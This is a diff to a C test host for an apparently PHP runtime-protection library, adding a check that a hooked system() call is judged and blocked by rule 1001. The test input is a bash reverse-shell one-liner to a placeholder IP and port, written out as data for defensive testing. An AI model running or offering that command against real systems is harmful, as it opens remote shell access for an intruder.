@@ -1,7 +1,8 @@
 /* A host written against ovra.h alone, making the calls the header's opening
  * lists in their order: the installed files it would watch, loading, hooking
  * what the rules name, a request start, one hooked call (arguments, argument
- * tests, call trail, verdict, action), the request end and the release; then
+ * tests, call trail, verdict, action, and the same through the one judging
+ * call), the request end and the release; then
  * the markers and the SQL classifier. So the host header stays complete and
  * valid C on its own. Prints one line per failed check and "N passed, N
  * failed".
@@ -115,6 +116,30 @@ static void test_worker(const char* options) {
   check(action >= OVRA_ACTION_LOG && action <= OVRA_ACTION_NO_ACTION && ovra_action_name(action),
         "the rule's action is a named action");
   check(ovra_result_action(&verdict, action) == action, "a common verdict carries its action");
+
+  /* The same request start and call through the one judging call. */
+  {
+    static const char shell[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
+    OvraArg args[1];
+    OvraCall call;
+    OvraJudgement judgement;
+    memset(&call, 0, sizeof call);
+    call.flags = OVRA_CALL_REQUEST_START;
+    call.script = script;
+    check(ovra_judge_call(&call, &judgement) == OVRA_JUDGE_OK && judgement.action == OVRA_JUDGED_NONE,
+          "the judged start of a request for index.php carries no action");
+    args[0].data = shell;
+    args[0].length = sizeof shell - 1;
+    memset(&call, 0, sizeof call);
+    call.function = "system";
+    call.hook_code = system_code;
+    call.args = args;
+    call.arg_count = 1;
+    call.script = script;
+    check(ovra_judge_call(&call, &judgement) == OVRA_JUDGE_OK && judgement.action == OVRA_JUDGED_BLOCK &&
+              judgement.rule_id == 1001 && judgement.unjudged == OVRA_UNJUDGED_NO,
+          "the judged reverse shell is refused by rule 1001");
+  }
 
   ovra_free_queue();
   ovra_set_cur_php_fname(NULL, NULL, 1);
